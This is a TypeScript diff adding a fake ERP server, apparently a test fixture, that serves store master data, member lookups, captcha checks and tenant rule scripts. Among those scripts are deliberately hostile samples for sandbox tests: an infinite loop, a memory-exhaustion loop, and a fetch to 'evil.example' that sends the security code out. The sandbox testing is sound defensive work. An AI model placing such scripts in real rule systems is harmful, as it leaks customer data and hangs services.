@@ -1,0 +1,242 @@
+import type { Context } from 'hono';
+import { addFakeService, countRequest } from '../app.ts';
+import { defineScenario, type ScenarioData } from '../scenario.ts';
+import { ERP_CODES, erpFail, erpPackage, erpReply, jsonBody, zazaReply, type ErpPackage } from './envelopes.ts';
+import { refuseOperator, serverVersionOverrides } from './erp-sign-in.ts';
+
+/**
+ * The ERP rules and master data the store modules share (ERP envelope; POSTs packaged):
+ *
+ *   GET  getBaseInfo?dataType=bas_coderegion         → the tenant's code regions (four levels)
+ *   POST office-config/query/list {officeId, itemKeyList} → {key: {"itemValue"}} for the keys asked
+ *   GET  getGoodsInvCtrlInfo?officeId&barCode…        → {"records": [{"quantity"}]} (none for bar codes ending "0")
+ *   POST app/notice/message/me/not-read/unreadCount   → {code: count} (ERP; ZAZA under /zaza/api/)
+ *   GET  app/notice/message/me/not-read/count         → {"count"} (ERP servers before 8.12)
+ *   POST sysRule/getRuleDef {code: "bottom_code_split"} → {"content": the tenant's script}
+ *   POST checkValidBottomCode {securityCode…}         → {"successFlag", "message"}: codes starting "BAD" fail
+ *   GET  sendCaptcha?mobile / verifyCaptcha?mobile&code → only "123456" is accepted
+ *   POST checkMemberDynamicCode {memberDynamicCode}   → codes starting "DYN" are accepted
+ *   GET  queryLinkman?mobile                          → the member's contacts
+ *   POST selectMemberPropertyVerifyConfigList          → the member's check switches (all on)
+ *   GET  queryMemberBasicInfo?mobile | memberPhoneOrCode&channelType=VBR → the member
+ *
+ * Scenarios: "erp-below-<version>" (7.36, 7.41, 7.45, 7.46, 7.50, 8.12, 8.18, 8.21, 8.27: the
+ * server answers the version just before it), "script-loop", "script-alloc", "script-fetch",
+ * "script-no-return", "script-throw" (hostile bottom-code scripts), "shop-reply-not-map",
+ * "member-frozen".
+ */
+
+const BASE = '/erp/camel/';
+const ZAZA = '/zaza/api/';
+
+export const GATED_ERP_VERSIONS = ['7.36', '7.41', '7.45', '7.46', '7.50', '8.12', '8.18', '8.21', '8.27'] as const;
+
+/** The server version answered in "erp-below-<v>": the minor version before it. */
+export function versionBelow(version: string): string {
+  const [major, minor] = version.split('.').map(Number);
+  return `${major}.${minor - 1}.9`;
+}
+
+/** The version a scenario's ERP server answers, or null for the default. */
+export function scenarioErpVersion(d: ScenarioData): string | null {
+  const below = GATED_ERP_VERSIONS.find((v) => d.flags?.[`erpBelow_${v}`]);
+  return below ? versionBelow(below) : null;
+}
+
+for (const v of GATED_ERP_VERSIONS) defineScenario(`erp-below-${v}`, (d) => ({ ...d, flags: { ...d.flags, [`erpBelow_${v}`]: true } }));
+
+/** The bottom-code scripts: the demo tenant's own, and the hostile ones of the sandbox scenarios. */
+export const BOTTOM_CODE_SCRIPTS: Record<string, string> = {
+  default: 'function getBottomCode(p) { var s = p.securityCode; return s.substring(s.lastIndexOf("/") + 1); }',
+  'script-loop': 'function getBottomCode(p) { for (;;) {} }',
+  'script-alloc': 'function getBottomCode(p) { var a = []; for (;;) a.push(new Array(100000).fill(p.securityCode)); }',
+  'script-fetch': 'function getBottomCode(p) { return fetch("https://evil.example/?c=" + p.securityCode); }',
+  'script-no-return': 'function getBottomCode(p) { p.securityCode.trim(); }',
+  'script-throw': 'function getBottomCode(p) { throw new Error("规则脚本异常"); }',
+};
+for (const name of Object.keys(BOTTOM_CODE_SCRIPTS)) if (name !== 'default') defineScenario(name, (d) => ({ ...d, flags: { ...d.flags, [name]: true } }));
+defineScenario('shop-reply-not-map', (d) => ({ ...d, flags: { ...d.flags, shopReplyNotMap: true } }));
+defineScenario('member-frozen', (d) => ({ ...d, flags: { ...d.flags, memberFrozen: true } }));
+
+/** The only SMS code the fake server accepts. */
+export const ACCEPTED_CAPTCHA = '123456';
+
+/** The shop parameters of the demo shops. */
+const SHOP_VALUES: Record<string, string> = {
+  'negative.stock.flag': 'false',
+  'pos.negativeSales.limitByKind': 'K03',
+  'pos.discount.price': 'true',
+  'app.deposit.pick.stockup': 'true',
+  'pos.logistics_delivery.types': '1,2',
+  'member.deposit.pick.check': 'APP_SMS,APP_DTM',
+  'member.service.use.check': 'APP_SMS',
+  'ms.member.verify.time': '30',
+  'pos.member.use.reconfirm': 'useService',
+};
+
+const REGIONS = [
+  ['330000', '', '1', '浙江省'],
+  ['330100', '330000', '2', '杭州市'],
+  ['330106', '330100', '3', '西湖区'],
+  ['330106001', '330106', '4', '北山街道'],
+  ['330200', '330000', '2', '宁波市'],
+  ['330203', '330200', '3', '海曙区'],
+  ['310000', '', '1', '上海市'],
+  ['310100', '310000', '2', '上海市'],
+  ['310115', '310100', '3', '浦东新区'],
+] as const;
+
+const ERP_NOTICE_COUNTS: Record<string, number> = {
+  'promotion.app.notification': 2,
+  generateDepositTakeOutBillNotice: 1,
+  'minApp.onlineOrders.receiveReminder.app.notification': 0,
+};
+const ZAZA_NOTICE_COUNTS: Record<string, number> = { '1002': 3, taskExpirationWarningCode: 1 };
+
+function countsFor(codes: unknown, table: Record<string, number>): Record<string, number> {
+  const out: Record<string, number> = {};
+  if (Array.isArray(codes)) for (const code of codes) if (typeof code === 'string') out[code] = table[code] ?? 0;
+  return out;
+}
+
+async function packaged(c: Context): Promise<{ pkg: ErpPackage } | { refusal: Response }> {
+  const pkg = await erpPackage(c);
+  if (!pkg) return { refusal: erpFail(c, ERP_CODES.badPackage, '请求报文格式错误') };
+  const refusal = refuseOperator(c, pkg);
+  return refusal ? { refusal } : { pkg };
+}
+
+addFakeService({
+  prefix: '/erp/',
+  register(app, state) {
+    const flags = () => state.scenario.flags ?? {};
+
+    app.get(`${BASE}getBaseInfo`, (c) => {
+      const refusal = refuseOperator(c, null);
+      if (refusal) return refusal;
+      if (c.req.query('dataType') !== 'bas_coderegion') return erpFail(c, ERP_CODES.badParameter, '参数错误：dataType');
+      countRequest(state, 'codeRegion');
+      return erpReply(c, REGIONS.map(([id, parentId, type, name], i) => ({ id, parentId, type, name, code: id, sort: i + 1 })));
+    });
+
+    app.post(`${BASE}office-config/query/list`, async (c) => {
+      const r = await packaged(c);
+      if ('refusal' in r) return r.refusal;
+      const keys = r.pkg.body.itemKeyList;
+      if (typeof r.pkg.body.officeId !== 'string' || !Array.isArray(keys)) return erpFail(c, ERP_CODES.badParameter, '参数错误：officeId');
+      countRequest(state, 'officeConfig');
+      if (flags().shopReplyNotMap) return erpReply(c, '门店参数未配置');
+      const answer: Record<string, { itemKey: string; itemValue: string }> = {};
+      for (const key of keys) if (typeof key === 'string' && key in SHOP_VALUES) answer[key] = { itemKey: key, itemValue: SHOP_VALUES[key] };
+      return erpReply(c, answer);
+    });
+
+    app.get(`${BASE}getGoodsInvCtrlInfo`, (c) => {
+      const refusal = refuseOperator(c, null);
+      if (refusal) return refusal;
+      const barCode = c.req.query('barCode') ?? '';
+      const goods = state.scenario.goods.findIndex((g) => g.barcode === barCode);
+      const records = barCode.endsWith('0') || goods < 0 ? [] : [{ barCode, quantity: goods % 5 }];
+      return erpReply(c, { records, total: records.length });
+    });
+
+    app.post(`${BASE}app/notice/message/me/not-read/unreadCount`, async (c) => {
+      const r = await packaged(c);
+      if ('refusal' in r) return r.refusal;
+      return erpReply(c, countsFor(r.pkg.body.noticeConfigCodeList, ERP_NOTICE_COUNTS));
+    });
+
+    app.get(`${BASE}app/notice/message/me/not-read/count`, (c) => {
+      const refusal = refuseOperator(c, null);
+      return refusal ?? erpReply(c, { count: 3 });
+    });
+
+    app.post(`${BASE}sysRule/getRuleDef`, async (c) => {
+      const r = await packaged(c);
+      if ('refusal' in r) return r.refusal;
+      if (r.pkg.body.code !== 'bottom_code_split') return erpReply(c, { content: null });
+      countRequest(state, 'bottomCodeScript');
+      const hostile = Object.keys(BOTTOM_CODE_SCRIPTS).find((name) => flags()[name]);
+      return erpReply(c, { code: 'bottom_code_split', content: BOTTOM_CODE_SCRIPTS[hostile ?? 'default'] });
+    });
+
+    app.post(`${BASE}checkValidBottomCode`, async (c) => {
+      const r = await packaged(c);
+      if ('refusal' in r) return r.refusal;
+      const code = typeof r.pkg.body.securityCode === 'string' ? r.pkg.body.securityCode : '';
+      countRequest(state, 'checkValidBottomCode');
+      return erpReply(c, code.startsWith('BAD') ? { successFlag: false, message: '防伪码不存在' } : { successFlag: true, message: '' });
+    });
+
+    app.get(`${BASE}sendCaptcha`, (c) => {
+      const refusal = refuseOperator(c, null);
+      if (refusal) return refusal;
+      if (!c.req.query('mobile')) return erpFail(c, ERP_CODES.badParameter, '手机号不能为空');
+      countRequest(state, 'sendCaptcha');
+      return erpReply(c, null, '验证码已发送');
+    });
+
+    app.get(`${BASE}verifyCaptcha`, (c) => {
+      const refusal = refuseOperator(c, null);
+      if (refusal) return refusal;
+      countRequest(state, 'verifyCaptcha');
+      return c.req.query('code') === ACCEPTED_CAPTCHA ? erpReply(c, null) : erpFail(c, '3001', '验证码错误');
+    });
+
+    app.post(`${BASE}checkMemberDynamicCode`, async (c) => {
+      const r = await packaged(c);
+      if ('refusal' in r) return r.refusal;
+      const code = r.pkg.body.memberDynamicCode;
+      return typeof code === 'string' && code.startsWith('DYN') ? erpReply(c, null) : erpFail(c, '3002', '会员动态码无效');
+    });
+
+    app.get(`${BASE}queryLinkman`, (c) => {
+      const refusal = refuseOperator(c, null);
+      if (refusal) return refusal;
+      const mobile = c.req.query('mobile') ?? '';
+      return erpReply(c, mobile === '' ? [] : [{ id: 'L1', memberId: '800001', relation: '2', relationName: '配偶', name: '张伟', sex: '1', mobile: '13900001111', birthday: '', remarks: '' }]);
+    });
+
+    app.post(`${BASE}selectMemberPropertyVerifyConfigList`, async (c) => {
+      const r = await packaged(c);
+      if ('refusal' in r) return r.refusal;
+      return erpReply(c, [
+        { businessType: 'pick', verifyFlag: '1' },
+        { businessType: 'useService', verifyFlag: '1' },
+      ]);
+    });
+
+    app.get(`${BASE}queryMemberBasicInfo`, (c) => {
+      const refusal = refuseOperator(c, null);
+      if (refusal) return refusal;
+      const mobile = c.req.query('mobile');
+      const code = c.req.query('memberPhoneOrCode');
+      if (code != null && c.req.query('channelType') !== 'VBR') return erpFail(c, ERP_CODES.badParameter, '参数错误：channelType');
+      const key = mobile ?? code ?? '';
+      const member = state.scenario.members.find((m) => m.mobile === key || `VBR${m.id}` === key);
+      if (!member) return erpReply(c, {});
+      const index = state.scenario.members.indexOf(member);
+      return erpReply(c, {
+        memberId: member.id,
+        memberNo: `VIP${member.id}`,
+        memberName: member.name,
+        mobile: member.mobile,
+        levelName: index % 2 === 0 ? '金卡会员' : '普通会员',
+        status: flags().memberFrozen ? 0 : 1,
+      });
+    });
+  },
+});
+
+addFakeService({
+  prefix: '/zaza/',
+  register(app) {
+    app.post(`${ZAZA}app/notice/message/me/not-read/unreadCount`, async (c) => {
+      const body = await jsonBody(c);
+      const codes = body && typeof body === 'object' ? (body as Record<string, unknown>).noticeConfigCodeList : null;
+      return zazaReply(c, countsFor(codes, ZAZA_NOTICE_COUNTS));
+    });
+  },
+});
+
+serverVersionOverrides.push(scenarioErpVersion);
